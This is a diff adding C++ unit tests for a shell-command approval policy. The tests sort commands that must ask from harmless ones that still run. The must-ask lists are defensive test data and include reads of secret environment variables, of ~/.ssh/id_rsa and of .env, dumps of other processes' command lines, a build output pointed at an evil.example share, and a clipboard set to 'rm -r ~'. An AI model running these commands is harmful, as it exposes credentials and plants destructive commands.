@@ -1,0 +1,91 @@
+// Reads of the environment and of other processes, settings that point a tool elsewhere, and the Windows
+// shells' native switches and POSIX tools: what must ask beside the everyday neighbours that still run.
+#include <gtest/gtest.h>
+
+#include <string>
+#include <vector>
+
+#include "default_policy_fixture.hpp"
+
+using namespace vantro::policy_core;
+using vantro::policy_core::testing::expect_verdicts;
+
+namespace environment_and_windows_reads {
+
+constexpr ShellDialect kPowerShell = ShellDialect::powershell;
+constexpr ShellDialect kCmd = ShellDialect::cmd;
+
+// A variable's name says whether it holds a secret by its pieces, not by a list of known services.
+TEST(EnvironmentReads, NamesShapedLikeSecrets) {
+  expect_verdicts({"printenv STRIPE_SK", "printenv MYSQL_PWD", "printenv DB_CONNECTION_STRING", "printenv GH_PAT",
+                   "printenv CI_JOB_JWT", "printenv MY_CREDS", "echo $SNOWFLAKE_PWD", "printenv DB_PASSWD",
+                   "printenv ConnectionStrings__Default"},
+                  {"printenv PATH", "printenv JAVA_HOME", "printenv GOPATH", "printenv NODE_ENV", "echo $PWD",
+                   "printenv OLDPWD", "printenv TASK_DIR", "printenv SKIP_TESTS"});
+  expect_verdicts({"$env:MYSQL_PWD", "$env:DB_CONNECTION_STRING", "$env:ConnectionStrings__Default", "$env:STRIPE_SK",
+                   "$env:GH_PAT", "$env:CI_JOB_JWT"},
+                  {"$env:PROCESSOR_ARCHITECTURE", "$env:JAVA_HOME", "$env:NODE_ENV", "$env:GOPATH"}, kPowerShell);
+  expect_verdicts(
+      {"echo %DB_CONNECTION_STRING%", "echo %MYSQL_PWD%", "set GH_PAT", "set STRIPE_SK", "echo %CI_JOB_JWT%"},
+      {"echo %JAVA_HOME%", "set JAVA_HOME", "echo %NODE_ENV%", "set ANDROID_SDK_ROOT"}, kCmd);
+}
+
+// grep over the environment's lines matches values too, and a prefix matches every longer name.
+TEST(EnvironmentReads, GrepOverTheEnvironmentMatchesNamesOnly) {
+  expect_verdicts(
+      {"env | grep -i user", "printenv | grep -i user", "env | grep -i path", "env | grep HOME", "env | grep ^HOME",
+       "env | grep -i '^user'", "env | grep DB_USER", "env | grep -w -i user",
+       "env | grep ^DB_PWD=", "env | grep -i node"},
+      {"env | grep PATH", "env | grep -i java_home", "env | grep -i dotnet_root", "env | grep '^LANG'",
+       "env | grep -E '^(PATH|HOME)='", "env | grep ^JAVA_HOME", "env | grep -i '^user='", "printenv | grep ^GOPATH="});
+  // cmd's set NAME prints every variable whose name begins with NAME.
+  expect_verdicts({"set HOME", "set USER", "set DB_USER", "set GITHUB_TOKEN_HOME", "set"},
+                  {"set JAVA_HOME", "set GOPATH", "set ANDROID_SDK_ROOT"}, kCmd);
+}
+
+// set /a evaluates with variables and prints the result; set /p reads a value from input or a file.
+TEST(EnvironmentReads, CmdSetEvaluatesAndPrompts) {
+  expect_verdicts(
+      {"set /a GH_PAT", "set /a X=GH_TOKEN", "set /a X=%API_KEY%+0", "set /p T=<C:\\Users\\me\\.ssh\\id_rsa",
+       "set /p T=<.env", "set /p T=<\\\\evil.example\\s\\x", "set /a \"X=DB_PWD\""},
+      {"set /a X=1+2", "set /a N=N+1", "set /p V=<VERSION", "set /p V=<build\\version.txt", "set /a COUNT"}, kCmd);
+}
+
+// Other processes' command lines and environments carry their tokens; the unconfined Windows shells show them.
+TEST(ProcessReads, CommandLinesOfOtherProcesses) {
+  expect_verdicts({"wmic process get commandline", "wmic process get name,commandline", "wmic process list full",
+                   "tasklist /v", "tasklist /v /fo csv"},
+                  {"wmic process get name,processid", "tasklist", "tasklist /fi \"imagename eq node.exe\"",
+                   "wmic os get caption", "tasklist /m"},
+                  kCmd);
+  expect_verdicts({"Get-CimInstance Win32_Process | Select-Object CommandLine",
+                   "Get-CimInstance -ClassName Win32_Process | select Name,CommandLine",
+                   "Get-WmiObject Win32_Process | Format-List *", "gcim Win32_Process", "Get-Process -IncludeUserName",
+                   "wmic process get commandline", "Get-Process | Select-Object CommandLine"},
+                  {"Get-Process node", "Get-Process | Sort-Object CPU -Descending | Select-Object -First 5"},
+                  kPowerShell);
+}
+
+// Nothing confines the Windows shells: a build tool's property naming a folder elsewhere writes there, and the
+// clipboard is what the user pastes next.
+TEST(WindowsSettings, PropertiesNamingAPathElsewhere) {
+  expect_verdicts(
+      {"mvnw.cmd -Dmaven.repo.local=C:\\Users\\me\\x package", "mvn -Dmaven.repo.local=..\\repo package",
+       "gradlew.bat build -Dorg.gradle.java.home=C:\\Users\\me\\jdk",
+       "mvn package -DoutputDirectory=\\\\evil.example\\s"},
+      {"mvnw.cmd -DskipTests package", "mvn -Dmaven.repo.local=.m2\\repo package", "gradlew.bat build --offline"},
+      kCmd);
+  expect_verdicts({"./mvnw.cmd '-Dmaven.repo.local=C:\\Users\\me\\x' package", "Set-Clipboard -Value 'rm -r ~'",
+                   "'x' | Set-Clipboard", "scb 'x'"},
+                  {"./mvnw.cmd -DskipTests package", "Get-Date"}, kPowerShell);
+}
+
+// An unknown variable before a command may be one the program reads a file or folder from.
+TEST(AssignmentPrefixes, UnknownVariablesNamingAPathElsewhere) {
+  expect_verdicts({"BC_ENV_ARGS=/tmp/x bc", "XML_CATALOG_FILES=/tmp/x xmllint a.xml", "FOO_CONFIG=~/x make",
+                   "X=../y make", "CONF=$HOME/x make"},
+                  {"NO_COLOR=1 make", "RUST_BACKTRACE=1 cargo test", "CI=true npm test", "FORCE_COLOR=0 npm test",
+                   "OUT=build make", "LANG=C sort a.txt", "TZ=UTC date"});
+}
+
+}  // namespace environment_and_windows_reads
